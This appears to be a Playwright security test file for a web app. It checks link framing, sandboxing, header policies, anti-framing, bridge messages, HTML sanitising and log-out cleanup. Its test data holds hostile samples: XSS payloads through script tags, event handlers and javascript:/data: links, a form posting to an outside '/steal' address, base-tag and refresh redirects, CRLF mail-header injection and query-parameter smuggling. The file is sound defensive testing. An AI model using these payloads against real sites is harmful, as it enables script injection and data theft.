/**
 * What the web edition holds against a hostile sender of links, content or pages: what an address
 * may open, what a log-out leaves, what a frame of the app's own origin may reach, what an id
 * from the address may add to a request, the headers every answer carries, script in the
 * content's HTML, and being framed by another site. Moving the app's window, inline script and
 * the bridge's untrusted origins are held in hostile.e2e.ts and bridge.e2e.ts.
 */
import type { Page, Request } from '@playwright/test';

import {
  button,
  expectHomeScreen,
  expectLoginScreen,
  headerBack,
  newUser,
  openMessageCenter,
  openProfileMenu,
  settle,
  signedInHome,
  visibleWebFrame,
  webPage,
} from './app';
import { expect, test, uniqueEmail } from './fixtures';
import { serviceFavorites } from './progressService';
import { waitingPosts } from './store';
import { heardMessages, recordWindowMessages } from './windowMessages';

const OUTSIDE = 'https://outside.example';
const OUTSIDE_PAGE = `${OUTSIDE}/login`;

const casey = (prefix: string) => newUser(uniqueEmail(prefix), 'Casey');

/** The app's address of a path. */
function at(appUrl: string, path: string): string {
  return new URL(path, appUrl).href;
}

/** Serves a look-alike sign-in page at `OUTSIDE`, and records every request made to it. */
async function serveOutside(page: Page): Promise<string[]> {
  const asked: string[] = [];
  await page.route(`${OUTSIDE}/**`, (route) => {
    asked.push(route.request().url());
    return route.fulfill({
      contentType: 'text/html; charset=utf-8',
      body: '<!doctype html><title>Sign in</title><h1>Session expired</h1>',
    });
  });
  return asked;
}

/** The newest message links `link` instead of the sample's partner page. */
async function newestMessageLinks(page: Page, servicesUrl: string, link: string): Promise<void> {
  await page.route('**/api/app/message/**', async (route) => {
    const answer = await route.fetch();
    const body = (await answer.text()).split(`${servicesUrl}/sites/bridge/`).join(link);
    await route.fulfill({ response: answer, body });
  });
}

test('an address of another host frames nothing, for a guest or a signed-in user; a message may still link it', async ({
  page,
  appUrl,
  services,
}) => {
  const asked = await serveOutside(page);
  const outsideAddress = at(
    appUrl,
    `/web?link=${encodeURIComponent(OUTSIDE_PAGE)}&title=Sign%20in`,
  );
  const frames = page.locator('iframe');

  await page.goto(outsideAddress);
  await expectLoginScreen(page);
  await expect(frames).toHaveCount(0);

  await signedInHome(page, appUrl, services.url, casey('outside'));
  await page.goto(outsideAddress);
  await expectHomeScreen(page);
  await expect(page).toHaveURL(at(appUrl, '/home'));
  await expect(frames).toHaveCount(0);
  expect(asked).toEqual([]);

  // The same page linked by content opens in the web page screen, and stays out of the address.
  await newestMessageLinks(page, services.url, OUTSIDE_PAGE);
  await openMessageCenter(page);
  await button(page.getByTestId('message-card').first(), 'Open Link').click();
  await expect(webPage(page).getByRole('heading', { name: 'Session expired' })).toBeVisible();
  await expect(visibleWebFrame(page)).toHaveAttribute('src', OUTSIDE_PAGE);
  expect(page.url()).not.toContain('outside');
  await headerBack(page);
  await expect(page.getByTestId('message-card')).toHaveCount(4);
});

/** A page of the app's own origin that tries to reach the app from inside its frame. */
const PROBE = `<!doctype html><title>probe</title><pre id="found"></pre><script>
var found = {};
function attempt(name, reach) {
  try { found[name] = String(reach()); } catch (error) { found[name] = 'refused'; }
}
attempt('title', function () { return parent.document.title; });
attempt('storage', function () { return Object.keys(parent.localStorage).join(','); });
attempt('ownStorage', function () { return Object.keys(localStorage).join(','); });
attempt('sandbox', function () { window.frameElement.removeAttribute('sandbox'); return 'lifted'; });
attempt('databases', function () { indexedDB.open('probe'); return 'opened'; });
document.getElementById('found').textContent = JSON.stringify(found);
</script>`;

test("a page of the app's own origin is framed in an origin of its own: it cannot reach the app", async ({
  page,
  appUrl,
  services,
}) => {
  const probe = at(appUrl, '/probe.html');
  await page.route(probe, (route) =>
    route.fulfill({ contentType: 'text/html; charset=utf-8', body: PROBE }),
  );
  await signedInHome(page, appUrl, services.url, casey('own-origin'));
  await page.goto(at(appUrl, `/web?link=${encodeURIComponent(probe)}`));

  await expect(visibleWebFrame(page)).toHaveAttribute('src', probe);
  await expect(visibleWebFrame(page)).not.toHaveAttribute('sandbox', /allow-same-origin/);
  const found = webPage(page).locator('#found');
  await expect(found).not.toBeEmpty();
  expect(JSON.parse((await found.textContent()) ?? '')).toEqual({
    title: 'refused',
    storage: 'refused',
    ownStorage: 'refused',
    sandbox: 'refused',
    databases: 'refused',
  });
  await expect(visibleWebFrame(page)).toHaveAttribute('sandbox', /allow-scripts/);
});

/** Every request the page makes whose query names `app_id` more than once, or an odd chapter. */
function watchIdRequests(page: Page): string[] {
  const odd: string[] = [];
  page.on('request', (request: Request) => {
    const url = new URL(request.url());
    const chapter = url.searchParams.get('chapter_id');
    if (
      url.searchParams.getAll('app_id').length > 1 ||
      (chapter !== null && !/^\d+$/.test(chapter))
    )
      odd.push(request.url());
  });
  return odd;
}

test('an id from the address is a whole number or it is refused: no text rides along into a request', async ({
  page,
  appUrl,
  services,
}) => {
  await signedInHome(page, appUrl, services.url, casey('ids'));
  const odd = watchIdRequests(page);

  await page.goto(at(appUrl, '/training/557%26app_id%3D999%26format%3Dxml'));
  await expectHomeScreen(page);
  await expect(page).toHaveURL(at(appUrl, '/home'));

  // A chapter of its own with an app id that is no number: the chapter opens, the id is dropped.
  await page.goto(at(appUrl, '/training/557?useAppId=551%26app_id%3D999'));
  await expect(page.getByText('Welcome to Velmora').first()).toBeVisible();
  await settle(page);
  expect(odd).toEqual([]);
});

test('every answer of the web server says what may be sent as referrer and which powers are off', async ({
  page,
  appUrl,
}) => {
  const scripts: Promise<Record<string, string>>[] = [];
  page.on('response', (response) => {
    if (response.url().startsWith(appUrl) && response.url().endsWith('.js'))
      scripts.push(Promise.resolve(response.headers()));
  });
  for (const path of ['/', '/web?link=x', '/training/557']) {
    const headers = (await page.goto(at(appUrl, path)))?.headers() ?? {};
    expect(headers['referrer-policy']).toBe('strict-origin-when-cross-origin');
    for (const power of ['camera', 'microphone', 'geolocation', 'payment', 'usb']) {
      expect(headers['permissions-policy']).toMatch(new RegExp(`(^|, )${power}=\\(\\)`));
    }
    expect(headers['content-security-policy']).toMatch(/(^|; )frame-ancestors 'self'(;|$)/);
  }
  expect(scripts.length).toBeGreaterThan(0);
  for (const headers of await Promise.all(scripts)) {
    expect(headers['referrer-policy']).toBe('strict-origin-when-cross-origin');
    expect(headers['permissions-policy']).toContain('camera=()');
  }
});

test('another site cannot frame the app', async ({ page, appUrl, services }) => {
  const framing = `${services.url}/sites/framing-trap/`;
  await page.route(framing, (route) =>
    route.fulfill({
      contentType: 'text/html; charset=utf-8',
      body: `<!doctype html><h1>Trap</h1><iframe title="app" src="${appUrl}/home"></iframe>`,
    }),
  );
  // The app answers under a policy that lets no other origin frame it: the browser shows nothing.
  const answer = await page.request.get(`${appUrl}/home`);
  expect(answer.headers()['content-security-policy']).toMatch(/frame-ancestors 'self'/);
  // Loaded once its frame has loaded too, or failed to.
  await page.goto(framing, { waitUntil: 'load' });
  await expect(page.getByRole('heading', { name: 'Trap' })).toBeVisible();
  await settle(page);
  await expect(page.frameLocator('iframe[title="app"]').locator('#root')).toHaveCount(0);
  expect(page.frames().filter((frame) => frame.url().startsWith(appUrl))).toEqual([]);
});

/** Commands a trusted page might be made to send, each with a value its command does not take. */
const HOSTILE_COMMANDS = [
  'pdf:javascript:top.__reached = "pdf"',
  'webview: JaVaScRiPt:top.__reached = "webview"',
  'pdf:data:text/html,<script>top.__reached = "data"</script>',
  'phone:555;javascript:top.__reached = "phone"',
  'mail:agent@velmora.example?bcc=someone@outside.example',
  'mail:agent@velmora.example\r\nBcc: someone@outside.example',
  'share:',
  'back',
  '{"kind":"back"}',
];

test('hostile values over the bridge, even from a trusted page, open and send nothing', async ({
  page,
  appUrl,
  services,
}) => {
  await recordWindowMessages(page);
  const asked = await serveOutside(page);
  const popups: string[] = [];
  page.on('popup', (popup) => popups.push(popup.url()));
  await page.route(`${services.url}/sites/bridge/`, (route) =>
    route.fulfill({
      contentType: 'text/html; charset=utf-8',
      body: `<!doctype html><h1>Partner tools</h1><script>
${JSON.stringify(HOSTILE_COMMANDS).replace(/</g, '\\u003c')}.forEach(function (command) { parent.postMessage(command, '*'); });
</script>`,
    }),
  );
  await signedInHome(page, appUrl, services.url, casey('bridge-values'));
  await openMessageCenter(page);
  await button(page.getByTestId('message-card').first(), 'Open Link').click();
  await expect(webPage(page).getByRole('heading', { name: 'Partner tools' })).toBeVisible();

  await expect
    .poll(async () => (await heardMessages(page)).map((heard) => heard.data))
    .toEqual(HOSTILE_COMMANDS);
  await settle(page);
  await expect(page.locator('iframe[title="web page"]')).toHaveCount(1);
  await expect(webPage(page).getByRole('heading', { name: 'Partner tools' })).toBeVisible();
  expect(await page.evaluate(() => (window as { __reached?: string }).__reached)).toBeUndefined();
  expect(new URL(page.url()).origin).toBe(new URL(appUrl).origin);
  expect(popups).toEqual([]);
  expect(asked).toEqual([]);
});

/** Script, handlers, script addresses, frames, a form, a base and a refresh, in one field. */
const HOSTILE_HTML = [
  '<p>Hostile field <script>window.__reached = "script"</script>',
  '<img src="data:," onerror="window.__reached = \'img\'">',
  '<a href="javascript:window.__reached = \'link\'">script link</a> ',
  '<a href="data:text/html,&lt;script&gt;top.__reached = \'data\'&lt;/script&gt;">data link</a> ',
  '<a href=" JaVaScRiPt:window.__reached = \'cased\'">cased link</a>',
  '<svg onload="window.__reached = \'svg\'"></svg>',
  '<iframe src="javascript:top.__reached = \'frame\'"></iframe>',
  '<iframe srcdoc="&lt;script&gt;top.__reached = \'srcdoc\'&lt;/script&gt;"></iframe>',
  '<form action="https://outside.example/steal"><input name="q"><button>Send</button></form>',
  '<base href="https://outside.example/">',
  '<meta http-equiv="refresh" content="0;url=https://outside.example/">',
  '</p>',
].join('');

/** Every JSON answer from the content service passed through `change` on its way to the app. */
async function rewriteAnswers(
  page: Page,
  pattern: string,
  change: (value: unknown) => unknown,
): Promise<void> {
  await page.route(pattern, async (route) => {
    const answer = await route.fetch();
    const body = JSON.stringify(change(await answer.json()));
    await route.fulfill({ response: answer, body });
  });
}

/**
 * Taps the field's script and data links, then checks that nothing of the field ran or left.
 * Returns how many links it tapped.
 */
async function expectFieldInert(page: Page, asked: string[]): Promise<number> {
  let tapped = 0;
  const field = page.getByText('Hostile field').filter({ visible: true }).first();
  await expect(field).toBeVisible();
  for (const label of ['script link', 'data link', 'cased link']) {
    const link = page.getByText(label, { exact: true }).filter({ visible: true }).first();
    if ((await link.count()) === 0) continue;
    await link.click();
    tapped += 1;
  }
  await settle(page);
  for (const frame of page.frames()) {
    const reached = await frame
      .evaluate(() => (window as unknown as { __reached?: string }).__reached ?? null)
      .catch(() => null);
    expect(reached, `script ran in ${frame.url()}`).toBeNull();
    expect(frame.url()).not.toMatch(/^(data|javascript):/i);
  }
  expect(asked).toEqual([]);
  return tapped;
}

test('script in each HTML field of the content runs nowhere, and its script and data links open nothing', async ({
  page,
  appUrl,
  services,
}) => {
  const asked = await serveOutside(page);
  const dialogs: string[] = [];
  page.on('dialog', (dialog) => {
    dialogs.push(dialog.message());
    void dialog.dismiss();
  });
  type Message = { message: string };
  type ContentPage = { text: string; summary: string };
  await rewriteAnswers(page, '**/api/app/message/**', (list) =>
    (list as Message[]).map((message) => ({ ...message, message: HOSTILE_HTML })),
  );
  await rewriteAnswers(page, '**/announcements.php**', (list) =>
    (list as Message[]).map((announcement) => ({ ...announcement, message: HOSTILE_HTML })),
  );
  await rewriteAnswers(page, '**/api/app/chapter-content/**', (pages) =>
    (pages as ContentPage[]).map((each) => ({
      ...each,
      text: HOSTILE_HTML,
      summary: HOSTILE_HTML,
    })),
  );

  await signedInHome(page, appUrl, services.url, casey('html'));
  // The announcement, on the home screen.
  await expectFieldInert(page, asked);
  // A message.
  await openMessageCenter(page);
  expect(await expectFieldInert(page, asked)).toBe(3);
  // A chapter page, and the same page's summary in the review reader.
  await page.goto(at(appUrl, '/training/557?initPage=0'));
  expect(await expectFieldInert(page, asked)).toBe(3);
  await page.goto(at(appUrl, '/review/557'));
  await expectFieldInert(page, asked);

  expect(dialogs).toEqual([]);
  expect(new URL(page.url()).origin).toBe(new URL(appUrl).origin);
});

/** Every text the page keeps: localStorage, sessionStorage and every IndexedDB database. */
async function everythingStored(page: Page): Promise<Record<string, string>> {
  return page.evaluate(async () => {
    const kept: Record<string, string> = {};
    const texts = (storage: Storage) =>
      JSON.stringify(Object.entries(storage).map(([key, value]) => [key, value]));
    kept.localStorage = texts(localStorage);
    kept.sessionStorage = texts(sessionStorage);
    for (const { name } of await indexedDB.databases()) {
      if (!name) continue;
      kept[`indexedDB ${name}`] = await new Promise<string>((resolve, reject) => {
        const opening = indexedDB.open(name);
        opening.onerror = () => reject(new Error(`${name} cannot be opened`));
        opening.onsuccess = () => {
          const db = opening.result;
          const stores = Array.from(db.objectStoreNames);
          if (stores.length === 0) {
            db.close();
            resolve('');
            return;
          }
          const transaction = db.transaction(stores, 'readonly');
          const parts: unknown[] = [];
          for (const store of stores) {
            const keys = transaction.objectStore(store).getAllKeys();
            const values = transaction.objectStore(store).getAll();
            keys.onsuccess = () => parts.push(keys.result);
            values.onsuccess = () => parts.push(values.result);
          }
          transaction.oncomplete = () => {
            db.close();
            resolve(JSON.stringify(parts));
          };
          transaction.onerror = () => reject(new Error(`${name} cannot be read`));
        };
      });
    }
    return kept;
  });
}

/** Where in the page's keeping `email` is found, in any of the forms an address may take it. */
async function placesHolding(page: Page, email: string): Promise<string[]> {
  const forms = [email, encodeURIComponent(email), email.replace('@', '%40')];
  const kept = await everythingStored(page);
  return Object.entries(kept)
    .filter(([, text]) => forms.some((form) => text.includes(form)))
    .map(([place]) => place);
}

/** Records the addresses and states the app writes into the tab's history. */
async function recordHistoryWrites(page: Page): Promise<void> {
  await page.addInitScript(() => {
    if (window !== window.top) return;
    const writes: string[] = [];
    (window as unknown as { historyWrites: string[] }).historyWrites = writes;
    for (const name of ['pushState', 'replaceState'] as const) {
      const original = history[name].bind(history);
      history[name] = (state: unknown, unused: string, url?: string | URL | null) => {
        writes.push(`${String(url ?? '')} ${JSON.stringify(state)}`);
        original(state, unused, url);
      };
    }
  });
}

test('a log-out leaves nothing of the user behind; a post still waiting goes out for them, then goes', async ({
  page,
  request,
  appUrl,
  services,
}) => {
  await recordHistoryWrites(page);
  const user = await signedInHome(page, appUrl, services.url, casey('leaving'));
  const historyWrites = () =>
    page.evaluate(() => (window as unknown as { historyWrites: string[] }).historyWrites);

  // A favorite that cannot be delivered yet.
  await services.fault('/progress/favorites', 'cut');
  await button(page, 'RESOURCES').click();
  await button(page, 'Add Velmora Fact Sheet to favorites').click();
  await expect.poll(() => waitingPosts(page)).toBe(1);
  expect(await placesHolding(page, user.email)).toContain('indexedDB keyValueStore');
  await headerBack(page);
  await expectHomeScreen(page);

  // The account settings page shows the user's own address, which the app's address never does.
  await button(await openProfileMenu(page, user), 'ACCOUNT SETTINGS').click();
  await expect(webPage(page).locator('#account-email')).toHaveText(user.email);
  expect(page.url()).not.toContain(encodeURIComponent(user.email));
  await headerBack(page);
  await expectHomeScreen(page);

  await button(await openProfileMenu(page, user), 'LOG OUT').click();
  await expectLoginScreen(page);
  await settle(page);

  // Only the outbox holds the address, while its post waits.
  expect(await placesHolding(page, user.email)).toEqual(['indexedDB outbox']);
  const forms = [user.email, encodeURIComponent(user.email)];
  for (const write of await historyWrites()) {
    for (const form of forms) expect(write).not.toContain(form);
  }

  // The connection comes back: the outbox sends at once.
  await services.clearFaults();
  await page.context().setOffline(true);
  await page.context().setOffline(false);
  await expect.poll(() => waitingPosts(page), { timeout: 30_000 }).toBe(0);
  expect(await serviceFavorites(request, services.url, user.email)).toEqual(['t:105']);
  expect(await placesHolding(page, user.email)).toEqual([]);
});
